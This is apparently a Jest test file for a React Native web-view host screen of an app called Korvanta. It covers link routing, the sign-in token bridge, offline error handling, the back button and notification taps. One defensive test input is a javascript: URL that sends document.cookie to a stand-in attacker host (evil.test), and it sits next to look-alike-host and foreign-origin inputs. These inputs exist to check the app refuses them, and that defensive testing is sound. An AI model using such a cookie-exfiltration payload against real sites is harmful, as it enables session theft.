import { router, Stack } from 'expo-router';
import { act, fireEvent, renderRouter, screen } from 'expo-router/testing-library';
import { BackHandler, Linking, Text } from 'react-native';

import { wireOnlineState } from '@/client/queries/online';
import { makeQueryClient } from '@/client/queries/query-client';
import { currentSession } from '@/client/session';
import { INJECTED_SCRIPT, locationScript } from '@/screens/web-host/injected-script';
import { installFetch } from '@/test/fetch-mock';
import { netInfo } from '@/test/net-info';
import { secureStore } from '@/test/secure-store';
import { sessionQueriesWith } from '@/test/session-queries';

const mockWebView = { goBack: jest.fn(), injectJavaScript: jest.fn() };

// A host element carrying every prop, so the test reads the settings and calls
// the callbacks the native view would call.
jest.mock('react-native-webview', () => {
  const React = require('react');
  const WebView = React.forwardRef(function WebView(props: Record<string, unknown>, ref: unknown) {
    React.useImperativeHandle(ref, () => mockWebView);
    const loading = props.startInLoadingState ? (props.renderLoading as () => unknown)() : null;
    return React.createElement('RNCWebView', props, loading);
  });
  return { __esModule: true, WebView, default: WebView };
});

const mockPush = {
  installForegroundPresentation: jest.fn(),
  enableDealAlerts: jest.fn(),
  launchNotificationTap: jest.fn(),
  addNotificationTapListener: jest.fn(),
};
jest.mock('@/notifications/push', () => mockPush);

type Props = Record<string, (...args: any[]) => any> & Record<string, unknown>;

const { HomeScreen } = require('@/screens/web-host/home-screen') as typeof import('@/screens/web-host/home-screen');
// Module load installs the rule; later renders must not install it again.
const installedAtLoad = mockPush.installForegroundPresentation.mock.calls.length;

// BackHandler as the platform runs it: the newest listener first, until one consumes the press.
let backListeners: (() => boolean)[] = [];
function pressBack(): boolean {
  return [...backListeners].reverse().some((listener) => listener());
}

let tapListener: ((data: Record<string, unknown>) => void) | null;
let removeTapListener: jest.Mock;

beforeEach(() => {
  jest.clearAllMocks();
  backListeners = [];
  jest.spyOn(BackHandler, 'addEventListener').mockImplementation((_, listener) => {
    backListeners.push(listener as () => boolean);
    return { remove: () => void (backListeners = backListeners.filter((l) => l !== listener)) };
  });
  mockPush.enableDealAlerts.mockResolvedValue({ remotePush: false, note: '' });
  mockPush.launchNotificationTap.mockResolvedValue(null);
  removeTapListener = jest.fn();
  tapListener = null;
  mockPush.addNotificationTapListener.mockImplementation((listener) => {
    tapListener = listener;
    return removeTapListener;
  });
});
afterEach(() => jest.restoreAllMocks());

async function openHome() {
  const result = renderRouter(
    {
      _layout: () => <Stack screenOptions={{ headerShown: false }} />,
      index: HomeScreen,
      other: () => <Text>Other screen</Text>,
      // Stand-ins for the screens that links into the app open.
      mystery: () => <Text>Roulette screen</Text>,
      search: () => <Text>Search screen</Text>,
      profile: () => <Text>Profile screen</Text>,
      'deal/[id]': () => <Text>Deal screen</Text>,
    },
    { initialUrl: '/' },
  );
  await act(async () => undefined);
  return result;
}

const webView = () => screen.getByTestId('web-app').props as Props;

describe('HomeScreen', () => {
  it('installs the foreground presentation once, when its module loads', async () => {
    await openHome();
    expect(installedAtLoad).toBe(1);
    expect(mockPush.installForegroundPresentation).not.toHaveBeenCalled();
  });

  it('opens the site with the settings of a native page', async () => {
    await openHome();
    expect(webView()).toMatchObject({
      source: { uri: 'http://localhost:8788' },
      originWhitelist: ['*'],
      injectedJavaScriptBeforeContentLoaded: INJECTED_SCRIPT,
      injectedJavaScript: INJECTED_SCRIPT,
      startInLoadingState: true,
      pullToRefreshEnabled: false,
      overScrollMode: 'never',
      setBuiltInZoomControls: false,
      setDisplayZoomControls: false,
      allowsBackForwardNavigationGestures: true,
      allowsLinkPreview: false,
      bounces: false,
    });
    // The user's font size reaches the page (Android's text zoom follows the system).
    expect(webView()).not.toHaveProperty('textZoom');
    // Several windows stay on, with new windows routed through the decision.
    expect(webView().setSupportMultipleWindows).not.toBe(false);
    expect(typeof webView().onOpenWindow).toBe('function');
  });

  it('shows the loading view while the first page loads', async () => {
    await openHome();
    expect(screen.getByText('Loading Korvanta…')).toBeTruthy();
  });

  describe('loads', () => {
    const decide = (url: string) => webView().onShouldStartLoadWithRequest({ url, isTopFrame: true });

    it.each([
      ['a page on the site', 'http://localhost:8788/d/lisbon', true],
      ['a page of the service', 'http://localhost:8787/api/v1/out/stay-search', true],
      ['an about:blank frame', 'about:blank', true],
    ])('%s in the web view', async (_, url, load) => {
      await openHome();
      expect(decide(url)).toBe(load);
      await act(async () => undefined);
      expect(Linking.openURL).not.toHaveBeenCalled();
    });

    it.each([
      ['a page on another host', 'https://partner.test/hotel'],
      ['an e-mail link', 'mailto:help@korvanta.example'],
      ['a look-alike host', 'http://localhost.evil.test:8788/'],
    ])('hands %s to the system instead', async (_, url) => {
      await openHome();
      expect(decide(url)).toBe(false);
      await act(async () => undefined);
      expect(Linking.openURL).toHaveBeenCalledWith(url);
    });

    it.each([
      ['a video frame on another host', 'https://video.test/embed/42', true],
      ['a frame with an e-mail link', 'mailto:help@korvanta.example', false],
      ["a frame on the app's own scheme", 'korvanta://deal/abc', false],
    ])('loads or refuses %s inside the page, never handing it to the system', async (_, url, load) => {
      await openHome();
      expect(webView().onShouldStartLoadWithRequest({ url, isTopFrame: false })).toBe(load);
      await act(async () => undefined);
      expect(Linking.openURL).not.toHaveBeenCalled();
      expect(screen.getByTestId('web-app')).toBeTruthy();
    });

    it.each([
      ['korvanta://mystery', '/mystery', 'Roulette screen'],
      ['korvanta://search', '/search', 'Search screen'],
      ['korvanta://deal/deal-dub-lis-1', '/deal/deal-dub-lis-1', 'Deal screen'],
      ['KORVANTA:/profile', '/profile', 'Profile screen'],
    ])("opens the app's own link %s on its route %s", async (url, route, text) => {
      const home = await openHome();
      expect(decide(url)).toBe(false);
      await act(async () => undefined);
      expect(Linking.openURL).not.toHaveBeenCalled();
      expect(home.getPathname()).toBe(route);
      expect(screen.getByText(text)).toBeTruthy();
    });

    it('drops an address it cannot parse', async () => {
      await openHome();
      expect(decide('not a url')).toBe(false);
      await act(async () => undefined);
      expect(Linking.openURL).not.toHaveBeenCalled();
    });

    it.each([
      ['rejects', () => Promise.reject(new Error('no handler'))],
      [
        'throws',
        () => {
          throw new Error('no activity');
        },
      ],
    ])('ignores an opener that %s', async (_, opener) => {
      await openHome();
      jest.mocked(Linking.openURL).mockImplementation(opener as never);
      expect(decide('https://partner.test/')).toBe(false);
      await act(async () => undefined);
      expect(Linking.openURL).toHaveBeenCalled();
    });
  });

  describe('new windows', () => {
    it('load an allowed target in this web view', async () => {
      await openHome();
      act(() => webView().onOpenWindow({ nativeEvent: { targetUrl: 'http://localhost:8788/support' } }));
      expect(mockWebView.injectJavaScript).toHaveBeenCalledWith(locationScript('http://localhost:8788/support'));
      expect(Linking.openURL).not.toHaveBeenCalled();
    });

    it.each(['about:blank', ''])('ignore a window opened on %j instead of blanking the site', async (targetUrl) => {
      await openHome();
      act(() => webView().onOpenWindow({ nativeEvent: { targetUrl } }));
      await act(async () => undefined);
      expect(mockWebView.injectJavaScript).not.toHaveBeenCalled();
      expect(Linking.openURL).not.toHaveBeenCalled();
    });

    it('hand any other target to the system', async () => {
      await openHome();
      act(() => webView().onOpenWindow({ nativeEvent: { targetUrl: 'https://partner.test/x' } }));
      await act(async () => undefined);
      expect(Linking.openURL).toHaveBeenCalledWith('https://partner.test/x');
      expect(mockWebView.injectJavaScript).not.toHaveBeenCalled();
    });
  });

  describe('bridge', () => {
    const post = (url: string, data: string) => act(async () => webView().onMessage({ nativeEvent: { url, data } }));
    const signIn = JSON.stringify({ type: 'auth-token', token: 'site-token' });

    it('stores the token from the site and turns on deal alerts', async () => {
      await openHome();
      mockPush.enableDealAlerts.mockClear();
      await post('http://localhost:8788/', signIn);
      expect(secureStore.values.get('korvanta_access_token')).toBe('site-token');
      expect(mockPush.enableDealAlerts).toHaveBeenCalledTimes(1);
    });

    it.each([
      ['a frame inside the site', false, false],
      ['the top frame', true, true],
    ])('from %s, as the web view reports it: accepted %s', async (_, isTopFrame, accepted) => {
      await openHome();
      await act(async () =>
        webView().onMessage({ nativeEvent: { url: 'http://localhost:8788/', data: signIn, isTopFrame } }),
      );
      expect(secureStore.values.get('korvanta_access_token')).toBe(accepted ? 'site-token' : undefined);
    });

    it('begins a new session for a token from the site, emptying the cache; the same token again, or one that cannot be sent, changes nothing', async () => {
      const client = makeQueryClient();
      const Queries = sessionQueriesWith(client);
      renderRouter(
        {
          _layout: () => (
            <Queries>
              <Stack screenOptions={{ headerShown: false }} />
            </Queries>
          ),
          index: HomeScreen,
        },
        { initialUrl: '/' },
      );
      await act(async () => undefined);
      const probe = () => ['session', currentSession().id, 'probe'];
      client.setQueryData(probe(), 'signed out');

      await post('http://localhost:8788/', signIn);
      expect(secureStore.values.get('korvanta_access_token')).toBe('site-token');
      expect(client.getQueryCache().getAll()).toHaveLength(0);

      client.setQueryData(probe(), 'site-token account');
      const session = currentSession().id;
      await post('http://localhost:8788/', signIn);
      await post('http://localhost:8788/', JSON.stringify({ type: 'auth-token', token: 'tok\u202eevil' }));
      expect(currentSession().id).toBe(session);
      expect(client.getQueryData(probe())).toBe('site-token account');
      expect(secureStore.values.get('korvanta_access_token')).toBe('site-token');
    });

    it('ignores a page on another origin', async () => {
      await openHome();
      await post('https://evil.test/', signIn);
      expect(secureStore.values.has('korvanta_access_token')).toBe(false);
    });

    it('reports a store that fails, as a non-fatal client error', async () => {
      const fetchMock = installFetch().otherwise(() => ({ status: 201, body: { message: 'ok' } }));
      await openHome();
      secureStore.fail('set', new Error('keychain locked'), 'korvanta_access_token');
      await post('http://localhost:8788/', signIn);
      await act(async () => undefined);
      const report = fetchMock.requests.find((r) => r.url.endsWith('/client-errors'));
      expect(report?.body).toEqual({ message: 'Error: keychain locked', scope: 'web_bridge', kind: 'non_fatal' });
      expect(JSON.stringify(fetchMock.requests)).not.toContain('site-token');
    });
  });

  describe('a page that fails to load', () => {
    // The web view's reports, as iOS and Android give them.
    const iosOffline = {
      domain: 'NSURLErrorDomain',
      code: -1009,
      description: 'The Internet connection appears to be offline.',
    };
    const androidOffline = { code: -2, description: 'net::ERR_INTERNET_DISCONNECTED' };
    const refused = { code: -6, description: 'net::ERR_CONNECTION_REFUSED' };

    async function fail(error: object, url = 'http://localhost:8788/') {
      const preventDefault = jest.fn();
      await act(async () => webView().onError({ nativeEvent: { url, ...error }, preventDefault }));
      // Without this the web view draws its own page with the raw domain and code.
      expect(preventDefault).toHaveBeenCalled();
    }
    const fireTryAgain = () => fireEvent.press(screen.getByRole('button', { name: 'TRY AGAIN' }));
    const loaded = (url: string) => act(async () => webView().onLoad({ nativeEvent: { url } }));

    it.each([
      ['iOS offline', iosOffline, true, 'No connection. Check your network and try again.'],
      ['Android offline', androidOffline, true, 'No connection. Check your network and try again.'],
      ['the site refusing, online', refused, true, 'The Korvanta site cannot be reached. Try again in a moment.'],
      [
        'any failure while the device says it is offline',
        refused,
        false,
        'No connection. Check your network and try again.',
      ],
    ])('says what happened: %s', async (_, error, connected, sentence) => {
      wireOnlineState();
      await openHome();
      await act(async () => netInfo.setConnected(connected));
      await fail(error);
      expect(screen.getByRole('alert')).toHaveTextContent(sentence);
      expect(screen.getByRole('button', { name: 'TRY AGAIN' })).toBeTruthy();
    });

    it('TRY AGAIN opens the site again in a fresh web view when the first page failed', async () => {
      await openHome();
      await fail(refused);
      fireTryAgain();
      expect(screen.queryByRole('alert')).toBeNull();
      expect(webView().source).toEqual({ uri: 'http://localhost:8788' });
      expect(screen.getByText('Loading Korvanta…')).toBeTruthy();
    });

    it('after a later failure, TRY AGAIN and Back return to the last page that loaded', async () => {
      await openHome();
      await loaded('http://localhost:8788/');
      await loaded('http://localhost:8788/deals/lisbon');
      await fail(refused, 'http://localhost:8788/deals/krakow');
      fireTryAgain();
      expect(webView().source).toEqual({ uri: 'http://localhost:8788/deals/lisbon' });
      // The same page failing again keeps it as the way back; Back goes there too.
      await fail(refused, 'http://localhost:8788/deals/lisbon');
      let consumed = false;
      await act(async () => {
        consumed = pressBack();
      });
      expect(consumed).toBe(true);
      expect(screen.queryByRole('alert')).toBeNull();
      expect(webView().source).toEqual({ uri: 'http://localhost:8788/deals/lisbon' });
    });

    it('hides the web view from screen readers under the failure page, and takes the page away when one loads under it', async () => {
      await openHome();
      await fail(refused);
      expect(screen.queryByTestId('web-app')).toBeNull();
      const underneath = screen.getByTestId('web-app', { includeHiddenElements: true }).props as Props;
      await act(async () => underneath.onLoad({ nativeEvent: { url: 'http://localhost:8788/d/lisbon' } }));
      expect(screen.queryByRole('alert')).toBeNull();
    });

    it('Back with the first page failed leaves the app', async () => {
      await openHome();
      await fail(refused);
      expect(pressBack()).toBe(false);
      expect(screen.getByRole('alert')).toBeTruthy();
    });

    it('reloads by itself once the device is back online, and only then', async () => {
      wireOnlineState();
      await openHome();
      await loaded('http://localhost:8788/account');
      await act(async () => netInfo.setConnected(false));
      await fail(androidOffline, 'http://localhost:8788/deals');
      await act(async () => netInfo.setConnected(false));
      expect(screen.getByRole('alert')).toBeTruthy();
      await act(async () => netInfo.setConnected(true));
      expect(screen.queryByRole('alert')).toBeNull();
      expect(webView().source).toEqual({ uri: 'http://localhost:8788/account' });
    });
  });

  describe('hardware back button', () => {
    it('goes back in the page while it has history, and passes the press on otherwise', async () => {
      await openHome();
      expect(pressBack()).toBe(false);
      expect(mockWebView.goBack).not.toHaveBeenCalled();

      act(() => webView().onNavigationStateChange({ canGoBack: true, url: 'http://localhost:8788/d/a' }));
      expect(pressBack()).toBe(true);
      expect(mockWebView.goBack).toHaveBeenCalledTimes(1);

      act(() => webView().onNavigationStateChange({ canGoBack: false, url: 'http://localhost:8788/' }));
      expect(pressBack()).toBe(false);
      expect(mockWebView.goBack).toHaveBeenCalledTimes(1);
    });

    it('lets a screen pushed over it close first', async () => {
      await openHome();
      act(() => webView().onNavigationStateChange({ canGoBack: true }));
      await act(async () => router.push('/other'));
      expect(screen.getByText('Other screen')).toBeTruthy();

      await act(async () => void pressBack());
      expect(screen.queryByText('Other screen')).toBeNull();
      expect(mockWebView.goBack).not.toHaveBeenCalled();

      await act(async () => void pressBack());
      expect(mockWebView.goBack).toHaveBeenCalledTimes(1);
    });
  });

  describe('notifications', () => {
    it('turns on deal alerts once at first show, ignoring a failure', async () => {
      mockPush.enableDealAlerts.mockRejectedValue(new Error('Notification permission was not granted.'));
      await openHome();
      await act(async () => router.push('/other'));
      await act(async () => router.back());
      expect(mockPush.enableDealAlerts).toHaveBeenCalledTimes(1);
      expect(screen.getByTestId('web-app')).toBeTruthy();
    });

    it('opens the target of the tap that launched the app', async () => {
      mockPush.launchNotificationTap.mockResolvedValue({ path: 'd/lisbon', kind: 'deal' });
      await openHome();
      expect(mockWebView.injectJavaScript).toHaveBeenCalledWith(locationScript('http://localhost:8788/d/lisbon'));
    });

    it('opens the target of every later tap', async () => {
      await openHome();
      expect(mockWebView.injectJavaScript).not.toHaveBeenCalled();
      act(() => tapListener!({ url: 'https://partner.test/deal' }));
      act(() => tapListener!({ kind: 'push-test' }));
      expect(mockWebView.injectJavaScript.mock.calls).toEqual([
        [locationScript('https://partner.test/deal')],
        [locationScript('http://localhost:8788')],
      ]);
    });

    // Setting the location to a javascript: address runs it in the site's page
    // without any navigation, so the load decision would never see it.
    it.each([
      ['a later tap', 'javascript:fetch("https://evil.test/?" + document.cookie)', false],
      ['a later tap, disguised', ' JavaScript:alert(1)', false],
      ['the launching tap', 'javascript:alert(1)', true],
    ])('hands a javascript: target of %s to the system instead of running it in the page', async (_, url, launched) => {
      if (launched) mockPush.launchNotificationTap.mockResolvedValue({ url });
      await openHome();
      if (!launched) act(() => tapListener!({ url }));
      await act(async () => undefined);
      expect(mockWebView.injectJavaScript).not.toHaveBeenCalled();
      expect(Linking.openURL).toHaveBeenCalledWith(url);
    });

    it('removes the tap and back listeners when the screen goes away', async () => {
      const { unmount } = await openHome();
      expect(backListeners.length).toBeGreaterThan(0);
      unmount();
      expect(removeTapListener).toHaveBeenCalledTimes(1);
      expect(backListeners).toHaveLength(0);
    });
  });
});
